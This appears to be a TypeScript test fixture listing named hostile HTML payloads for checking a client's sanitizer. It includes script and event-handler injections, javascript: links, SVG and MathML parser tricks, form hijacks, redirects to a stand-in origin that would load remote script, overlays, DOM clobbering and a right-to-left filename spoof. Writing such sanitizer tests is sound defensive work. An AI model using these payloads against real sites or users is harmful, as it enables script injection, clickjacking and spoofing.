/**
 * Hostile service text: markup that would run script, navigate, submit, frame, cover the screen
 * or shadow the client's own elements if the client let it through. Whatever would run calls
 * `__pwned(name)`, which a test defines; whatever would navigate goes to WATCHED_ORIGIN, which a
 * test watches. The payload that leaves a comment open stays last: text placed after it in one
 * slot would vanish into the comment.
 */

export interface Payload {
  name: string;
  text: string;
}

/** The address that navigation and loading payloads point at. */
export const WATCHED_ORIGIN = 'http://pwned.invalid';

const watched = (name: string) => `${WATCHED_ORIGIN}/${name}`;
const run = (name: string) => `__pwned('${name}')`;

const LONG_WORD = 'Precipitevolissimevolmente'.repeat(12);

export const HOSTILE: readonly Payload[] = [
  { name: 'script', text: `<script>${run('script')}</script>` },
  { name: 'script-src', text: `<script src="${watched('script-src.js')}"></script>` },
  { name: 'img-onerror', text: `<img src="x" onerror="${run('img-onerror')}">` },
  { name: 'img-case', text: `<IMG SRC=x OnErRoR=${run('img-case')}>` },
  {
    name: 'img-onload',
    text: `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${run('img-onload')}">`,
  },
  {
    name: 'autofocus',
    text: `<input autofocus onfocus="${run('autofocus')}"><div tabindex="0" autofocus onfocus="${run('autofocus')}">fuoco</div>`,
  },
  {
    name: 'details-ontoggle',
    text: `<details open ontoggle="${run('details-ontoggle')}">x</details>`,
  },
  {
    name: 'media-onerror',
    text: `<video><source onerror="${run('media-onerror')}"></video><audio src="x" onerror="${run('media-onerror')}"></audio>`,
  },
  { name: 'marquee', text: `<marquee onstart="${run('marquee')}">scorre</marquee>` },
  { name: 'javascript-link', text: `<a href="javascript:${run('javascript-link')}">apri</a>` },
  {
    name: 'javascript-entity',
    text: `<a href="jav&#x09;ascript:${run('javascript-entity')}">apri</a><a href=" JaVaScRiPt:${run('javascript-entity')}">apri</a>`,
  },
  {
    name: 'data-link',
    text: `<a href="data:text/html,&lt;script&gt;opener.${run('data-link')}&lt;/script&gt;">apri</a>`,
  },
  { name: 'outside-link', text: `<a href="${watched('link')}">sito esterno</a>` },
  { name: 'outside-picture', text: `<img src="${watched('pixel.gif')}" alt="">` },
  {
    name: 'svg',
    text: `<svg onload="${run('svg')}"><animate onbegin="${run('svg')}" attributeName="x" dur="1s"></animate><a href="javascript:${run('svg')}"><text y="20">svg</text></a><script>${run('svg')}</script></svg>`,
  },
  {
    name: 'mathml',
    text: `<math><mtext><table><mglyph><style><img src=x onerror="${run('mathml')}"></style></mglyph></table></mtext></math><math href="javascript:${run('mathml')}">m</math>`,
  },
  {
    name: 'iframe',
    text: `<iframe src="javascript:parent.${run('iframe')}"></iframe><iframe srcdoc="&lt;script&gt;parent.${run('iframe')}&lt;/script&gt;"></iframe>`,
  },
  {
    name: 'object',
    text: `<object data="${watched('object')}"></object><embed src="${watched('embed')}">`,
  },
  {
    name: 'formaction',
    text: `<form action="${watched('form')}"><button formaction="javascript:${run('formaction')}">Invia</button><input type="image" src="x" formaction="${watched('formaction')}"></form>`,
  },
  { name: 'base', text: `<base href="${watched('base/')}">` },
  {
    name: 'meta-refresh',
    text: `<meta http-equiv="refresh" content="0;url=${watched('meta-refresh')}">`,
  },
  {
    name: 'stylesheet',
    text: `<link rel="stylesheet" href="${watched('style.css')}"><table background="${watched('table.gif')}"><tr><td>t</td></tr></table>`,
  },
  {
    name: 'overlay-fixed',
    text: '<div style="position:fixed;inset:0;background:#fff;opacity:0.01">Tocca qui</div>',
  },
  {
    name: 'overlay-z-index',
    text: '<div class="loading" style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:2147483647">sopra tutto</div><dialog open>finestra</dialog>',
  },
  {
    name: 'style-element',
    text: '<style>#bottom_menu{display:none}body::after{content:"";position:fixed;inset:0;z-index:2147483647}</style>',
  },
  { name: 'huge-picture', text: '<img src="x" width="5000" height="5000" alt="">' },
  {
    name: 'noscript',
    text: `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>"></noscript>`,
  },
  { name: 'template', text: `<template><img src=x onerror="${run('template')}"></template>` },
  {
    name: 'svg-style',
    text: `<svg></p><style><a id="</style><img src=1 onerror=${run('svg-style')}>">`,
  },
  {
    name: 'clobber-form',
    text: '<form id="content_all" name="nuovo_post"><input name="bottom_menu" id="AppName"></form>',
  },
  {
    name: 'clobber-names',
    text: '<img name="content_all" src="x"><img name="getElementById" src="x"><a id="indietro" name="nuovopost">x</a><b id="bottom_menu" class="loading">y</b>',
  },
  {
    name: 'clobber-data',
    text: '<b data-page="16" data-id="0" data-date="23-12-2026" data-icon="new">dati</b>',
  },
  {
    name: 'label-for',
    text: '<label for="indietro">Esci</label> <label for="nuovopost">Invia</label>',
  },
  { name: 'long-word', text: LONG_WORD },
  { name: 'right-to-left', text: 'circolare\u202Efdp.exe e il resto capovolto' },
  { name: 'unclosed-comment', text: `<!-- <img src="x" onerror="${run('unclosed-comment')}">` },
];

/** The text that shows where a payload was placed: it survives any sanitizing. */
export const mark = (name: string): string => `⟦${name}⟧`;

/** A payload as it is placed in a slot: its mark, then the payload. */
export const placed = ({ name, text }: Payload): string => `${mark(name)}${text}`;
